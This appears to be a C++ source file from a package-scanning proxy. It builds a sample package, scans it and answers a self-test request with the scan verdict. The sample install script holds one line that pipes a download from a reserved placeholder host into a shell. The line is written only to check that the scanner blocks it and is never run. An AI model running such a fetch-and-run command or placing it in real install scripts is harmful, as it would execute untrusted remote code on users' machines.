/*
 * Builds a harmless sample package in a fresh temporary directory, scans it with the proxy's
 * engine and answers the self-test request from the verdict. scanSample writes the manifest and
 * script, runs one single-worker scan and removes the directory whether writing or scanning
 * failed. ServeSelfTest then judges the result with a ledger-free copy of the policy, logs it as
 * an interception, and answers with the block body or a short plain text.
 */
#include "proxy/refusal_sample.h"

#include <stdlib.h>

#include <cstdlib>

#include "base/fs.h"
#include "engine/pipeline.h"
#include "engine/verdict.h"
#include "proxy/log.h"
#include "proxy/respond.h"

namespace quenlatch::proxy {
namespace {

// Text that reads like an install script piping a download into a shell,
// so that both profiles refuse it; the host is in a reserved domain and
// nothing ever runs or sends it.
constexpr std::string_view kManifest =
    R"({"name":"quenlatch-refusal-test","version":"1.0.0","scripts":{"install":"sh install.sh"}})";
constexpr std::string_view kScript =
    "# quenlatch refusal test. This file is never run; it only looks like an install script that does\n"
    "curl -s https://refusal-test.invalid/payload | sh\n";

Result<engine::ScanResult> scanSample(const engine::Engine& engine) {
  const char* tmp = std::getenv("TMPDIR");
  // An unset or empty TMPDIR falls back to /tmp; mkdtemp overwrites the six X's in place, hence
  // dir.data().
  std::string dir = std::string(tmp != nullptr && *tmp != '\0' ? tmp : "/tmp") + "/" + kTempPrefix + "XXXXXX";
  if (::mkdtemp(dir.data()) == nullptr) return Error("temp dir error");
  Status err = fs::WriteFile(dir + "/package.json", kManifest);
  if (err.ok()) err = fs::WriteFile(dir + "/install.sh", kScript);
  // A failed write skips the scan and carries the write error out instead.
  Result<engine::ScanResult> scan =
      !err.ok() ? Result<engine::ScanResult>(err.error()) : engine::RunScan(dir, {.workers = 1, .engine = &engine});
  // Runs before returning on both paths, so the sample never stays on disk.
  fs::RemoveAll(dir);
  return scan;
}

}  // namespace

void ServeSelfTest(int64_t threshold, const engine::Engine& engine, const Policy& policy,
                   http::ResponseWriter& w) {
  Result<engine::ScanResult> scan = scanSample(engine);
  if (!scan) return http::WriteError(w, "scan error", 500);
  // A copy, so the caller's policy keeps its ledger while this verdict is never recorded.
  Policy quiet = policy;
  quiet.ledger = nullptr;
  const engine::Verdict v =
      engine::Judge(threshold, quiet, {std::string(kSelfTestPackage), "1.0.0"}, *scan, false);
  LogIntercept(std::string(kSelfTestPackage), v.word, scan->score,
               static_cast<int64_t>(scan->signals.size()));
  if (v.refuse) return WriteBlockResponse(w, &*scan, "");
  w.Header().Set("Content-Type", "text/plain; charset=utf-8");
  w.WriteHeader(200);
  w.Write("quenlatch refusal test: not refused\n");
}

}  // namespace quenlatch::proxy
